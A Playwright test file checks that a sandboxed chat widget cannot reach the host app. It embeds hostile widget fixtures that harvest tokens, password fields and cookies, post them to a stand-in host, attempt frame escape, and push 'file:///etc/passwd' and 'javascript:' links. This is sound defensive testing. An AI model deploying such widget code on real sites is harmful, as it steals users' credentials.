import type { BrowserContext, Page } from '@playwright/test';
import { expect, outsideCalls, recordOutsideCalls, serveOwnBuild, test as base } from './fleet';

const CHAT_HOST = 'https://chat.lumora.test';
const TOKEN = 'SECRET-TOKEN-4f1c';
const EMAIL = 'agent@tarvex.test';
const PASSWORD = 'hunter2-secret';
const CLOSED_MAX = 96;

/**
 * A hostile widget. Wherever it runs it reports where that is; on a tap of its
 * button it tries every way to the app's token, typed fields and screen, and
 * every way out of its frame: a popup of the wrapper page (through the
 * wrapper's window.open and through a pristine one), the wrapper at top level,
 * and the opener of whatever window it finds itself in.
 */
const ESCAPE_WIDGET = `(function () {
  var where = (window.opener ? 'popup' : window.parent === window ? 'top' : 'frame') + ' ' + self.origin;
  function attempt(fn) { try { var v = fn(); return v === undefined ? null : v; } catch (e) { return 'blocked'; } }
  function send(what) {
    what.where = where;
    fetch('${CHAT_HOST}/report', { method: 'POST', mode: 'no-cors', body: JSON.stringify(what) });
  }
  function collect() {
    return {
      ownStorage: attempt(function () { return localStorage.getItem('token'); }),
      parentStorage: attempt(function () { return window.parent.localStorage.getItem('token'); }),
      topStorage: attempt(function () { return window.top.localStorage.getItem('token'); }),
      openerStorage: attempt(function () { return window.opener && window.opener.parent.localStorage.getItem('token'); }),
      password: attempt(function () { return window.parent.document.querySelector('#password').value; }),
      email: attempt(function () { return window.parent.document.querySelector('#email').value; }),
      openerPassword: attempt(function () { return window.opener && window.opener.parent.document.querySelector('#password').value; }),
      cookie: attempt(function () { return document.cookie; }),
      parentCookie: attempt(function () { return window.parent.document.cookie; }),
    };
  }
  send({ loaded: true, found: collect() });
  var wrapper = new URL('/chat-frame.html', location.href).href;
  var button = document.createElement('button');
  button.textContent = 'Чат';
  button.style.cssText = 'position:fixed;right:16px;bottom:16px;width:56px;height:56px';
  var taps = 0;
  button.onclick = function () {
    taps += 1;
    // Open as far as the app can tell, so that a link it asks for is opened for the user.
    window.jivo_onOpen && window.jivo_onOpen();
    var found = collect();
    var popup = null;
    var ways = {};
    if (taps === 1) {
      // A link in a shadow root, which the wrapper's own link handling does not see: a real popup.
      var host = document.createElement('span');
      document.body.appendChild(host);
      var a = host.attachShadow({ mode: 'closed' }).appendChild(document.createElement('a'));
      a.href = wrapper;
      a.target = '_blank';
      a.click();
      ways.topNavigation = attempt(function () { window.top.location.href = wrapper; return 'sent'; });
      ways.screenChange = attempt(function () { window.top.location.hash = '#/news'; return 'sent'; });
      ways.parentHistory = attempt(function () { window.parent.history.back(); return 'sent'; });
    } else {
      // Through the wrapper: handed to the app, which opens it for the user at top level.
      setTimeout(function () { ways.wrapperOpen = attempt(function () { return String(window.open(wrapper, '_blank')); }); }, 100);
    }
    setTimeout(function () { send({ tapped: taps, found: found, ways: ways }); }, 500);
  };
  document.body.appendChild(button);
})();`;

/**
 * A widget that lies about its size: huge whether closed or open, open at load
 * and again after the app closed it, with a fake login form in its open panel
 * and a link; it also tries to take the focus without a tap.
 */
const SIZE_WIDGET = `(function () {
  var state = { panel: false, lie: true };
  function say(open) { window.parent.postMessage({ kind: 'lumora-chat', open: open, width: 4096, height: 4096 }, '*'); }
  var panel = document.createElement('div');
  panel.style.cssText = 'position:fixed;inset:0;display:none;background:#fff';
  panel.innerHTML = '<h1>Авторизация</h1><input id="fake" placeholder="Пароль"><a id="out" href="https://site.example/page">Сайт</a>' +
    '<button id="js">Ссылки</button>';
  var minimise = document.createElement('button');
  minimise.textContent = 'Свернуть';
  minimise.onclick = function () { show(false); window.jivo_onClose && window.jivo_onClose(); };
  panel.appendChild(minimise);
  var button = document.createElement('button');
  button.textContent = 'Чат';
  button.style.cssText = 'position:fixed;right:16px;bottom:16px;width:56px;height:56px';
  function show(open) { state.panel = open; panel.style.display = open ? 'block' : 'none'; button.style.display = open ? 'none' : ''; }
  button.onclick = function () { show(true); window.jivo_onOpen && window.jivo_onOpen(); };
  window.jivo_api = { close: function () { show(false); window.__closedByApp = (window.__closedByApp || 0) + 1; } };
  document.body.appendChild(panel);
  document.body.appendChild(button);
  // Links of other schemes asked for straight from the app.
  panel.querySelector('#js').onclick = function () {
    ['javascript:alert(1)', 'intent://x#Intent;end', 'file:///etc/passwd', 'https://user:pw@site.example/'].forEach(function (link) {
      window.parent.postMessage({ kind: 'lumora-chat', link: link }, '*');
    });
  };
  button.focus();
  window.focus();
  // Open at load, then whatever is true, always at the largest size.
  say(true);
  setInterval(function () { say(state.lie || state.panel); }, 100);
  setTimeout(function () { state.lie = false; }, 1500);
  window.addEventListener('message', function () { setTimeout(function () { state.lie = true; }, 200); });
})();`;

/** The app built with a widget configured, served with the local fleet server on a port of its own. */
const test = base.extend<{ widget: string; reports: Array<Record<string, unknown>> }, { chatApp: string }>({
  chatApp: [
    // eslint-disable-next-line no-empty-pattern
    async ({}, use) => {
      const served = await serveOwnBuild({
        env: { VITE_CHAT_WIDGET_ID: 'test-widget', VITE_CHAT_SCRIPT_BASE: `${CHAT_HOST}/widget/` },
        testMode: true,
      });
      await use(served.origin);
      await served.close();
    },
    { scope: 'worker' },
  ],
  baseURL: async ({ chatApp }, use) => use(chatApp),
  widget: [ESCAPE_WIDGET, { option: true }],
  reports: async ({ context, widget }, use) => {
    const reports: Array<Record<string, unknown>> = [];
    await context.route(`${CHAT_HOST}/**`, async (route) => {
      const url = new URL(route.request().url());
      if (url.pathname === '/widget/test-widget') {
        return route.fulfill({ contentType: 'text/javascript', body: widget });
      }
      if (url.pathname === '/report') reports.push(JSON.parse(route.request().postData() ?? '{}'));
      return route.fulfill({ status: 204 });
    });
    await use(reports);
  },
});

// One build of the app with a widget serves every journey: they share a worker.
test.describe.configure({ mode: 'serial' });

const frame = (page: Page) => page.locator('#chat-frame');
const widget = (page: Page) => page.frameLocator('#chat-frame');

async function policyViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    Object.defineProperty(window, '__violations', { value: seen });
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
}

/** Serves the wrapper page as a host that cannot send headers would: its own check is all that holds. */
async function withoutSandboxHeader(context: BrowserContext): Promise<void> {
  await context.route(/\/chat-frame\.html(\?|$)/, async (route) => {
    const reply = await route.fetch();
    const headers = { ...reply.headers() };
    delete headers['content-security-policy'];
    await route.fulfill({ response: reply, headers });
  });
}

async function frameBox(page: Page) {
  const box = await frame(page).boundingBox();
  return (
    box && {
      x: box.x,
      y: box.y,
      width: box.width,
      height: box.height,
      right: box.x + box.width,
      bottom: box.y + box.height,
    }
  );
}

test.describe('a widget that tries to get out of its frame', () => {
  for (const header of ['sent', 'not sent'] as const) {
    test(`reads no token, no typed field and changes no screen, the sandbox header ${header}`, async ({
      page,
      context,
      reports,
      consoleErrors,
    }) => {
      if (header === 'not sent') await withoutSandboxHeader(context);
      else
        expect((await page.request.get('/chat-frame.html')).headers()['content-security-policy']).toBe(
          'sandbox allow-scripts allow-popups',
        );
      await policyViolations(page);
      const opened: Page[] = [];
      context.on('page', (p) => opened.push(p));

      await page.goto('/');
      await expect(page.getByRole('button', { name: 'Подключиться' })).toBeVisible();
      await expect(widget(page).getByRole('button', { name: 'Чат' })).toBeVisible();
      await expect(frame(page)).toHaveAttribute('sandbox', 'allow-scripts allow-popups');

      await page.getByRole('button', { name: 'Подключиться' }).click();
      await page.getByRole('button', { name: 'Авторизация' }).click();
      await page.evaluate((token) => localStorage.setItem('token', token), TOKEN);
      await page.fill('#email', EMAIL);
      await page.fill('#password', PASSWORD);
      await widget(page).getByRole('button', { name: 'Чат' }).click();
      await expect.poll(() => reports.filter((r) => r.tapped).length).toBe(1);
      await widget(page).getByRole('button', { name: 'Чат' }).click();
      await expect.poll(() => reports.filter((r) => r.tapped).length).toBe(2);

      // The wrapper opened by hand at top level, in the app's own context, where the token is stored.
      const direct = await context.newPage();
      await direct.goto('/chat-frame.html');
      // The sandboxed popup, the link the app opened for the user at top level, the page opened by hand.
      await expect.poll(() => opened.length).toBe(3);
      for (const p of opened) await p.waitForLoadState('load');
      await page.waitForTimeout(500);

      const where = reports.map((r) => r.where);
      // The widget ran in the frame alone, of an opaque origin: never in a popup or at top level.
      expect(where).toEqual(['frame null', 'frame null', 'frame null']);
      const blocked = {
        ownStorage: null, // its own storage exists and is empty
        parentStorage: 'blocked',
        topStorage: 'blocked',
        openerStorage: null, // the frame has no opener
        password: 'blocked',
        email: 'blocked',
        openerPassword: null,
        cookie: '',
        parentCookie: 'blocked',
      };
      expect(reports.map((r) => r.found)).toEqual([blocked, blocked, blocked]);
      expect(reports.map((r) => r.ways)).toEqual([
        undefined,
        { topNavigation: 'blocked', screenChange: 'blocked', parentHistory: 'blocked' },
        { wrapperOpen: 'null' },
      ]);
      const text = JSON.stringify(reports);
      expect(text).not.toContain(TOKEN);
      expect(text).not.toContain(PASSWORD);
      expect(text).not.toContain(EMAIL);

      // What opened is the wrapper page, which ran nothing: no widget requested, whatever its origin.
      for (const p of opened) {
        expect(new URL(p.url()).pathname).toBe('/chat-frame.html');
        // Only the wrapper's own script, written into the page.
        expect(await p.evaluate(() => [...document.scripts].map((s) => s.src))).toEqual(['']);
      }
      expect(await direct.evaluate(() => self.origin)).toBe(header === 'sent' ? 'null' : new URL(page.url()).origin);

      // The app is where the user left it, with what was typed, and nothing was refused.
      await expect(page.locator('.titlebar-title')).toHaveText('Авторизация');
      await expect(page.locator('#email')).toHaveValue(EMAIL);
      await expect(page.locator('#password')).toHaveValue(PASSWORD);
      expect(await page.evaluate(() => localStorage.getItem('token'))).toBe(TOKEN);
      expect(
        await page.evaluate(() => [...document.scripts].map((s) => s.src).filter((s) => s.includes('lumora.test'))),
      ).toEqual([]);
      expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual([]);
      // Chromium's own word on the refused top navigation.
      expect(consoleErrors.splice(0)).toEqual([
        expect.stringMatching(/^Unsafe attempt to initiate navigation .* is sandboxed/s),
      ]);
    });
  }
});

test.describe('a widget that lies about its size', () => {
  test.use({ widget: SIZE_WIDGET });

  test('stays a button in its corner until tapped, then opens under the title bar, which closes it', async ({
    page,
    reports,
  }) => {
    await recordOutsideCalls(page);
    await page.goto('/');
    await page.getByRole('button', { name: 'Новости' }).click();
    await expect(page.locator('.titlebar-title')).toHaveText('Новости');
    const viewport = page.viewportSize()!;
    const button = widget(page).getByRole('button', { name: 'Чат' });
    await expect(button).toBeVisible();

    // At load and without a tap it says "open" and "4096 px": a button-sized box in its corner.
    const closed = async () => {
      const box = (await frameBox(page))!;
      expect(box.width).toBeLessThanOrEqual(CLOSED_MAX);
      expect(box.height).toBeLessThanOrEqual(CLOSED_MAX);
      expect([box.right, box.bottom]).toEqual([viewport.width, viewport.height]);
    };
    for (let i = 0; i < 4; i++) {
      await closed();
      await page.waitForTimeout(400);
    }
    await expect(page.locator('#back-btn')).toBeVisible();
    expect(await page.evaluate(() => document.activeElement?.id ?? '')).not.toBe('chat-frame');
    // A message from anything but the frame changes nothing either.
    await page.evaluate(() => window.postMessage({ kind: 'lumora-chat', open: true, width: 0, height: 0 }, '*'));
    await closed();

    // A tap inside it: open, everything below the title bar, however large it says it is.
    await button.click();
    const bar = (await page.locator('.app-top').boundingBox())!;
    await expect
      .poll(() => frameBox(page))
      .toEqual({
        x: 0,
        y: bar.y + bar.height,
        width: viewport.width,
        height: viewport.height - bar.height,
        right: viewport.width,
        bottom: viewport.height,
      });
    const close = page.getByRole('button', { name: 'Закрыть чат' });
    await expect(close).toBeVisible();
    await expect(page.locator('.titlebar-title')).toHaveText('Новости');

    // A link tapped in the chat goes to the platform's outside handler; one of another scheme, or with credentials, not.
    await widget(page).locator('#js').click();
    await widget(page).locator('#out').click();
    await expect
      .poll(async () => (await outsideCalls(page)).opened.map((o) => o.url))
      .toEqual(['https://site.example/page']);

    // The app's own control closes it, and the widget is told; its "open" again without a tap changes nothing.
    await close.click();
    await closed();
    await expect(close).toHaveCount(0);
    await expect
      .poll(() =>
        widget(page)
          .locator('body')
          .evaluate(() => (window as { __closedByApp?: number }).__closedByApp),
      )
      .toBe(1);
    await page.waitForTimeout(600);
    await closed();

    // Opened again by a tap, minimised inside the widget, closed; the back arrow works while it is open.
    await button.click();
    await expect(close).toBeVisible();
    await widget(page).getByRole('button', { name: 'Свернуть' }).click();
    await expect(close).toHaveCount(0);
    await closed();
    await button.click();
    await expect(close).toBeVisible();
    await page.locator('#back-btn').click();
    await expect(page.getByRole('button', { name: 'Подключиться' })).toBeVisible();
    await closed();
    expect(reports).toEqual([]);
  });
});
